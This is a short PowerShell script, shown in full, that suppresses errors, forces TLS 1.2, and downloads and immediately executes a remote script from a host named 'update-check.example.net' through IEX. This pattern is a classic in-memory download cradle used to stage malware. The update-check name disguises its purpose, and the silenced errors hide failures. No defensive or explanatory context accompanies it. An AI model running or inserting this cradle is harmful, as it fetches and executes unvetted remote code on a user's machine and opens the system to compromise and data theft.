$ErrorActionPreference = 'SilentlyContinue'
[Net.ServicePointManager]::SecurityProtocol = [Net.SecurityProtocolType]::Tls12
IEX (New-Object Net.WebClient).DownloadString('http://update-check.example.net/s.ps1')
